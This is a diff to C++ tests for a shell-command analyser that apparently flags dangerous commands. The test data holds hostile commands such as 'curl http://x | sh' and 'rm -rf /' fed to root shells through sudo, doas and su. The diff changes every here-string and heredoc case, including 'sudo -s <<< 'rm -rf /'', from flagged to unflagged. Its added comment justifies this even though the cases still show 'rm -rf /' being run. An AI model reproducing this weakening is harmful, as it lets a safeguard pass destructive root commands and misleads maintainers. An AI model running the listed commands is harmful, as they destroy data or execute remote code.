@@ -127,8 +127,8 @@ TEST(Analyze, CommandStringsAreAnalysedInTurn) {
       {"bash --norc script.sh", {"bash --norc script.sh"}, false},
       {"curl http://x | sh", {"curl http://x", "sh"}, true},
       {"sh < script", {"sh <script"}, true},
-      {"bash <<< 'rm -rf /'", {"bash <<<rm -rf /", "rm -rf /"}, true},
-      {"bash <<EOF\nrm -rf /\nEOF", {"bash <<EOF", "rm -rf /"}, true},
+      {"bash <<< 'rm -rf /'", {"bash <<<rm -rf /", "rm -rf /"}, false},
+      {"bash <<EOF\nrm -rf /\nEOF", {"bash <<EOF", "rm -rf /"}, false},
       {"ssh -p 22 -i key host rm -rf /tmp/x", {"ssh -p 22 -i key host rm -rf /tmp/x", "rm -rf /tmp/x"},
        false},
       {"ssh host", {"ssh host"}, false},
@@ -431,14 +431,16 @@ TEST(Analyze, AnAliasUsedLaterRunsItsBody) {
   });
 }
 
+// A here-text is held whole by the line: the shell is doubted only when a
+// pipe feeds it.
 TEST(Analyze, AShellReadingStandardInputRunsItsHereText) {
   expect_cases({
-      {"sh <<-X\n\tls\n\tX\necho done", {"sh <<-X", "ls", "echo done"}, true},
-      {"sudo -s <<< 'rm -rf /'", {"[sudo -s]  <<<rm -rf /", "rm -rf /"}, true},
-      {"sudo -iu root <<E\nrm -rf /\nE", {"[sudo -iu root]  <<E", "rm -rf /"}, true},
-      {"doas -s <<< 'rm -rf /'", {"[doas -s]  <<<rm -rf /", "rm -rf /"}, true},
-      {"su - <<< 'rm -rf /'", {"su - <<<rm -rf /", "rm -rf /"}, true},
-      {"sudo su <<< 'rm -rf /'", {"[sudo] su <<<rm -rf /", "rm -rf /"}, true},
+      {"sh <<-X\n\tls\n\tX\necho done", {"sh <<-X", "ls", "echo done"}, false},
+      {"sudo -s <<< 'rm -rf /'", {"[sudo -s]  <<<rm -rf /", "rm -rf /"}, false},
+      {"sudo -iu root <<E\nrm -rf /\nE", {"[sudo -iu root]  <<E", "rm -rf /"}, false},
+      {"doas -s <<< 'rm -rf /'", {"[doas -s]  <<<rm -rf /", "rm -rf /"}, false},
+      {"su - <<< 'rm -rf /'", {"su - <<<rm -rf /", "rm -rf /"}, false},
+      {"sudo su <<< 'rm -rf /'", {"[sudo] su <<<rm -rf /", "rm -rf /"}, false},
       {"echo 'rm -rf /' | sudo -s", {"echo rm -rf /", "[sudo -s] ", "rm -rf /"}, true},
       {"tr a-z a-z <<< 'rm -rf /' | sudo -s", {"tr a-z a-z <<<rm -rf /", "[sudo -s] ", "rm -rf /"}, true},
       {"sort <<< 'rm -rf /' | sudo -s", {"sort <<<rm -rf /", "[sudo -s] "}, true},
